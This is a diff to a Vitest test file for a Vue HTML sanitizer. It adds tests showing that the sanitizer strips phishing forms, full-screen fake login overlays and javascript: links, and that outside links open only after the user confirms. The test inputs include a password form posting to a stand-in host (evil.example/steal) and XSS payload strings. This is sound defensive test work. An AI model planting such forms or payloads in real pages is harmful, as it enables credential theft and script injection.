@@ -1,6 +1,7 @@
 // @vitest-environment jsdom
 import { afterEach, describe, expect, it } from 'vitest'
-import { mount } from '@vue/test-utils'
+import { flushPromises, mount } from '@vue/test-utils'
+import { installFakePlatform } from '@/platform/testing/fake'
 import DOMPurify from 'dompurify'
 import SafeHtml, { sanitize } from './SafeHtml.vue'
 
@@ -42,6 +43,57 @@ describe('SafeHtml', () => {
     ['<video src="/v.mp4" onplay="alert(1)" poster="javascript:alert(2)"></video>'],
   ])('leaves nothing that can run of %s', (html) => {
     expect(dangers(render(html))).toEqual([])
+  })
+
+  it.each([
+    ['a fake password form posted off-site', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
+    ['loose form controls', '<input name="a"><select><option>x</option></select><textarea></textarea><button formaction="https://evil.example/">提交</button>', 'input, select, textarea, button'],
+  ])('drops %s', (_, html, selector) => {
+    expect(render(html).querySelectorAll(selector)).toHaveLength(0)
+  })
+
+  it('drops fixed and sticky positions and z-index from inline styles, keeping the rest', () => {
+    const root = render(
+      '<div id="a" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">假登录</div>' +
+        '<p id="b" style="POSITION: sticky; color: red">x</p><p id="c" style="z-index:2">y</p><p id="d" style="position:relative;color:#333">z</p>',
+    )
+    expect(root.querySelector('#a')!.getAttribute('style')).toBe('top:0;left:0;width:100%;height:100%;background:#fff')
+    expect(root.querySelector('#b')!.getAttribute('style')).toBe(' color: red')
+    expect(root.querySelector('#c')!.hasAttribute('style')).toBe(false)
+    expect(root.querySelector('#d')!.getAttribute('style')).toBe('position:relative;color:#333')
+  })
+
+  describe('a tap on a link', () => {
+    const tap = async (html: string) => {
+      const w = mount(SafeHtml, { props: { html }, attachTo: document.body })
+      const event = new MouseEvent('click', { bubbles: true, cancelable: true })
+      w.find('a span, a').element.dispatchEvent(event)
+      await flushPromises()
+      w.unmount()
+      return event
+    }
+
+    it('never replaces the app: an outside link opens through the links module after the user agreed', async () => {
+      const fake = installFakePlatform({ system: { platform: 'ios' } })
+      fake.ui.answerModals('confirm')
+      const event = await tap('<a href="https://other.example/x" target="_top"><span>官网</span></a>')
+      expect(event.defaultPrevented).toBe(true)
+      expect(fake.ui.modals[0].options.content).toContain('https://other.example/x')
+      expect(fake.links.opened).toEqual(['https://other.example/x'])
+      fake.reset()
+    })
+
+    it.each([
+      ['declined', 'https://other.example/x', 'cancel'],
+      ['a script address', 'javascript:alert(1)', 'confirm'],
+    ])('opens nothing when %s', async (_, href, answer) => {
+      const fake = installFakePlatform({ system: { platform: 'ios' } })
+      fake.ui.answerModals(answer as 'cancel' | 'confirm')
+      const event = await tap(`<a href="${href}">x</a>`)
+      expect(event.defaultPrevented).toBe(true)
+      expect(fake.links.opened).toEqual([])
+      fake.reset()
+    })
   })
 
   it('keeps ordinary markup, pictures, tables and videos', () => {
